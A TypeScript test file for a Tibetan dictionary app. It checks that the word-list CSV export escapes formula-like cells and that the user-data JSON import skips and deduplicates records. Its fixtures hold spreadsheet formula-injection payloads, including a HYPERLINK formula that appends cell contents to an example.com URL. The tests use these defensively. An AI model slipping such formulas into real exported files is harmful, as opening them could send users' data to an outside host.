import { parse } from 'csv-parse/sync';
import BetterSqlite3 from 'better-sqlite3';
import { afterEach, describe, expect, it } from 'vitest';
import { readUserDataJson } from './formats/userDataJson.ts';
import { cellText, matchWordListCsv, writeWordListCsv } from './formats/wordListCsv.ts';
import type { FixtureEntry } from './testing/fixtureDatabase.ts';
import { TestBed } from './testing/testBed.ts';

let bed: TestBed;

afterEach(() => bed?.dispose());

/** Entries whose headword and gloss start as a spreadsheet formula does, or with an apostrophe of their own. */
const formulaLike: [headword: string, english: string][] = [
  ['=1+1།', '=HYPERLINK("http://example.com/?"&A1,"wind")'],
  ['+ཀ།', '+1'],
  ['-ཁ།', '-2+3'],
  ['@ག།', '@SUM(A1:A2)'],
  ['\tང།', '\t=1'],
  ['\rཅ།', '\r+1'],
  ["'=ཆ།", "''-x"],
  ["'ཇ།", "'s"],
];
const formulaEntries: FixtureEntry[] = formulaLike.map(([lexeme, defEnglish], index) => ({
  id: 10 + index,
  lexeme,
  definitions: [{ id: 100 + index, defEnglish, defChinese: defEnglish }],
}));

function rowsOf(path: string, table: string): unknown[] {
  const database = new BetterSqlite3(path, { readonly: true });
  try {
    return database.prepare(`SELECT * FROM ${table} ORDER BY 2`).all();
  } finally {
    database.close();
  }
}

describe('the word list export of texts a spreadsheet would run', () => {
  it('starts no cell as a formula, and the import reads every headword and gloss back exactly', async () => {
    bed = new TestBed(formulaEntries);
    for (const entry of formulaEntries) await bed.helper.saveWord(entry.id, entry.id);

    const text = writeWordListCsv(await bed.helper.querySavedEntries());
    const [, ...cells]: string[][] = parse(text, { bom: true });

    // What a spreadsheet opens: no cell it would take for a formula.
    expect(cells.flat().filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([]);
    const reversed = formulaLike.toReversed();
    expect(cells.map((row) => cellText(row[0]))).toEqual(reversed.map(([headword]) => headword));
    expect(cells.map((row) => [cellText(row[3]), cellText(row[4])])).toEqual(
      reversed.map(([, gloss]) => [gloss, gloss]),
    );

    const keys = await bed.helper.queryEntryKeys();
    const saved = formulaEntries.map((entry) => entry.id).toReversed();
    expect(matchWordListCsv(text, keys)).toMatchObject({ entryIds: saved, unmatchedCount: 0 });
    // By headword alone, without the ID column.
    const withoutIds = text.replace(/,\d+\r\n/g, ',\r\n');
    expect(matchWordListCsv(withoutIds, keys)).toMatchObject({ entryIds: saved, unmatchedCount: 0 });
  });
});

describe('importing the user data', () => {
  const entries: FixtureEntry[] = [
    { id: 1, lexeme: 'ཆུ།', definitions: [{ id: 11, defEnglish: 'water.' }] },
    { id: 2, lexeme: 'མེ།', definitions: [{ id: 21, defEnglish: 'fire.' }] },
  ];

  function file(history: [number, number][], wordList: [number, number][]): string {
    return JSON.stringify({
      format: 'velmo-dictionary-user-data',
      version: 1,
      history: history.map(([entryId, openedAt]) => ({ entryId, openedAt })),
      wordList: wordList.map(([entryId, savedAt]) => ({ entryId, savedAt })),
    });
  }

  it('leaves out and counts the records of entries the dictionary does not have', async () => {
    bed = new TestBed(entries);
    const data = readUserDataJson(
      file(
        [
          [999999, 1],
          [1, 2],
          [-7, 3],
          [0, 4],
        ],
        [
          [2, 5],
          [0, 6],
        ],
      ),
    );

    await expect(bed.helper.addUserData(data)).resolves.toEqual({ history: 1, wordList: 1, skipped: 4 });

    bed.platform.close();
    expect(rowsOf(bed.workingCopyPath, 'search_history')).toEqual([
      { id: expect.any(Number), term_id: 1, created_at: '2' },
    ]);
    expect(rowsOf(bed.workingCopyPath, 'word_list')).toEqual([{ entry_id: 2, saved_at: 5 }]);
  });

  it('keeps the later opening and the earlier saving of an entry the file names twice', async () => {
    bed = new TestBed(entries);
    const data = readUserDataJson(
      file(
        [
          [2, 5000],
          [2, 4000],
          [1, 1000],
          [1, 3000],
        ],
        [
          [1, 9000],
          [1, 7000],
        ],
      ),
    );

    await expect(bed.helper.addUserData(data)).resolves.toEqual({ history: 2, wordList: 1, skipped: 0 });

    bed.platform.close();
    expect(rowsOf(bed.workingCopyPath, 'search_history')).toEqual([
      { id: expect.any(Number), term_id: 1, created_at: '3000' },
      { id: expect.any(Number), term_id: 2, created_at: '5000' },
    ]);
    expect(rowsOf(bed.workingCopyPath, 'word_list')).toEqual([{ entry_id: 1, saved_at: 7000 }]);
  });
});
